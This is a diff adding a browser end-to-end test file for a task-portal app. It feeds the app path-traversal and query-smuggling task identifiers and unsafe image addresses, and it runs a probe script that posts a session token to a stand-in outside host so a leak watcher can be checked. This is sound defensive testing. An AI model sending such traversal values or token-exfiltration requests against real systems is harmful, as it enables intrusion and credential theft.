@@ -1,0 +1,211 @@
+import type { Browser, Page } from 'playwright-core';
+import { launchBrowser } from './support/browser';
+import { en } from './support/catalogue-texts';
+import { platformOrigin } from './support/dev-api';
+import { journey } from './support/diagnostics';
+import { becomeActiveMember, newEmail, openApp } from './support/member';
+import { ReachWatch, reachOf } from './support/reach';
+
+let browser: Browser;
+let page: Page;
+
+beforeAll(async () => {
+  browser = await launchBrowser();
+});
+afterAll(async () => {
+  await browser?.close();
+});
+
+/** Task identifiers that would leave their route segment if the app sent them unencoded. */
+const hostileIds = [
+  'a/b',
+  '..',
+  '../../profile',
+  'x?y=1',
+  'x#y',
+  '100%',
+  '%2F..%2F',
+  'all/../?#%',
+] as const;
+
+const ASSIGNMENT_TASK = 'odd-assignment-task';
+const hostileAssignment = '../asg/..?x=1#y%';
+
+/**
+ * Brand logo addresses, one per odd task: only https ones (in any letter case) may be loaded;
+ * plain http, even to the platform's own loopback address, a relative path, a data address and
+ * text with a space in front never are.
+ */
+function brandImages(origin: string) {
+  return [
+    'HTTPS://images.example.test/brand-capitals.png',
+    'http://images.example.test/brand-plain-http.png',
+    `${origin}/brand-loopback-http.png`,
+    '/brand-relative.png',
+    'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8/5+hHgAHggJ/PchI7wAAAABJRU5ErkJggg==',
+    ' https://images.example.test/brand-leading-space.png',
+    'https://images.example.test/brand-lower.png',
+    'javascript:void(0)',
+  ];
+}
+const loaded = [
+  'https://images.example.test/brand-capitals.png',
+  'https://images.example.test/brand-lower.png',
+];
+const refused = [
+  'brand-plain-http',
+  'brand-loopback-http',
+  'brand-relative',
+  'brand-leading-space',
+];
+
+/**
+ * Adds tasks with hostile identifiers to the platform's real task list, for this page only:
+ * copies of a seeded task, so the platform itself answers whatever the app then sends for them.
+ */
+async function injectHostileTasks(target: Page) {
+  const origin = platformOrigin();
+  const images = brandImages(origin);
+  await target.route(
+    (url) => url.origin === origin && url.pathname === '/portal/v1/tasks',
+    async (route) => {
+      const response = await route.fetch();
+      const body = (await response.json()) as { items: Record<string, unknown>[] };
+      const template = body.items.find((item) => item.id === 'kitchen-tidy-photo');
+      if (!template) throw new Error('the seeded task to copy is missing');
+      const copy = (id: string, index: number) => ({
+        ...template,
+        id,
+        title_en: `Odd identifier ${index + 1}`,
+        title_ms: `Pengecam ganjil ${index + 1}`,
+        brand_name: `Odd Brand ${index + 1}`,
+        brand_image_url: images[index % images.length],
+        reward: null,
+        assignment: null,
+      });
+      const odd = hostileIds.map(copy);
+      const withAssignment = {
+        ...copy(ASSIGNMENT_TASK, hostileIds.length),
+        assignment: { id: hostileAssignment, status: 'accepted' },
+      };
+      body.items = [...odd, withAssignment, ...body.items];
+      await route.fulfill({ response, json: body });
+    },
+  );
+}
+
+describe('hostile identifiers', () => {
+  it('keeps every identifier inside its route and loads only https brand logos', async () => {
+    const email = newEmail('hostile');
+    ({ page } = await openApp(browser));
+    const origin = platformOrigin();
+    await journey(
+      () => page,
+      async () => {
+        await becomeActiveMember(page, email, 'Farah Lim');
+        await injectHostileTasks(page);
+        await page.getByRole('button', { name: en['platform.refresh'], exact: true }).click();
+        await page.getByTestId(`task-card-${hostileIds[0]}`).waitFor();
+
+        // Waits for a request sent at an address; a wrong address shows in the checks below.
+        const sentTo = (method: string, url: string) =>
+          page
+            .waitForRequest((request) => request.method() === method && request.url() === url)
+            .catch(() => null);
+        for (const id of hostileIds) {
+          await page.getByTestId(`task-card-${id}`).click();
+          await page.getByTestId('task-back').waitFor();
+          const accept =
+            id === '..'
+              ? null
+              : sentTo('POST', `${origin}/portal/v1/tasks/${encodeURIComponent(id)}/accept`);
+          await page.getByTestId('task-accept').click();
+          await accept;
+          await page.getByRole('alert').first().waitFor();
+          await page.getByTestId('task-back').click();
+          await page.getByTestId(`task-card-${hostileIds[0]}`).waitFor();
+        }
+
+        // A task the member holds opens its assignment, by the assignment's identifier.
+        await page.getByTestId('tasks-segment-mine').click();
+        const read = sentTo(
+          'GET',
+          `${origin}/portal/v1/assignments/${encodeURIComponent(hostileAssignment)}`,
+        );
+        await page.getByTestId(`task-card-${ASSIGNMENT_TASK}`).click();
+        await read;
+        await page.getByRole('alert').first().waitFor();
+
+        const sent = reachOf(page)!.requests.map((request) => `${request.method} ${request.url}`);
+        const accepts = hostileIds
+          .filter((id) => id !== '..')
+          .map((id) => `POST ${origin}/portal/v1/tasks/${encodeURIComponent(id)}/accept`);
+        expect(accepts.filter((wanted) => !sent.includes(wanted))).toEqual([]);
+        // ".." cannot be made safe by encoding: the app sends nothing for it.
+        expect(sent.filter((line) => /\/v1\/tasks\/[^/]*\/accept$/.test(line))).toHaveLength(
+          accepts.length,
+        );
+        expect(sent).toContain(
+          `GET ${origin}/portal/v1/assignments/${encodeURIComponent(hostileAssignment)}`,
+        );
+
+        const images = reachOf(page)!
+          .requests.filter((request) => request.type === 'image')
+          .map((request) => request.url);
+        expect(loaded.filter((url) => !images.includes(url))).toEqual([]);
+        expect(images.filter((url) => refused.some((name) => url.includes(name)))).toEqual([]);
+      },
+    );
+  });
+
+  it('has a watch that reports every kind of leak it looks for', async () => {
+    // A context outside the journeys' register: its violations are expected, not failures.
+    const origin = platformOrigin();
+    const context = await browser.newContext();
+    const watch = new ReachWatch(context, origin, 'the watch itself');
+    await watch.attach();
+    const probe = await context.newPage();
+    await probe.goto(`${origin}/`);
+    const token = 'probe-token-7f3a9c';
+    await probe.evaluate(`(async () => {
+      const token = '${token}';
+      await fetch('/portal/v1/profile', { headers: { authorization: 'Bearer ' + token } });
+      console.log('a line from the page');
+      localStorage.setItem('kept', token);
+      document.cookie = 'kept=' + token;
+      history.pushState({}, '', '/?t=' + token);
+      await fetch('https://elsewhere.example.test/collect', { method: 'POST', body: token }).catch(() => {});
+      const image = new Image();
+      image.src = 'http://images.example.test/plain.png';
+      await new Promise((resolve) => { image.onerror = resolve; image.onload = resolve; });
+      await fetch('/portal/v1/tasks/a/b/accept', { method: 'POST' });
+      await fetch('/portal/v1/tasks?id=x');
+      await fetch('/dev/state');
+      document.body.innerText = 'Your token: ' + token;
+      setTimeout(() => { throw new Error('thrown by the page'); });
+      await new Promise((resolve) => setTimeout(resolve, 50));
+    })()`);
+    await watch.noteScreen(probe, 'token on screen');
+    const { violations } = await watch.finish();
+    await context.close();
+    const expected = [
+      /^console output: \[log\] a line from the page/,
+      /^the session token written to localStorage/,
+      /^the session token written to cookie/,
+      /^the session token kept in localStorage kept/,
+      /^the session token kept in cookie kept/,
+      /^the session token in the page address/,
+      /^the session token sent to another host: POST https:\/\/elsewhere/,
+      /^a request to another host: POST https:\/\/elsewhere/,
+      /^an image over http from another host: http:\/\/images\.example\.test\/plain\.png/,
+      /^a platform call outside every route: POST .*\/portal\/v1\/tasks\/a\/b\/accept/,
+      /^a platform call with a query: GET .*\/portal\/v1\/tasks\?id=x/,
+      /^the app called a dev route: GET .*\/dev\/state/,
+      /^the session token on screen at "token on screen"/,
+      /^an uncaught page error: .*thrown by the page/,
+    ];
+    expect(expected.filter((pattern) => !violations.some((line) => pattern.test(line)))).toEqual(
+      [],
+    );
+  });
+});
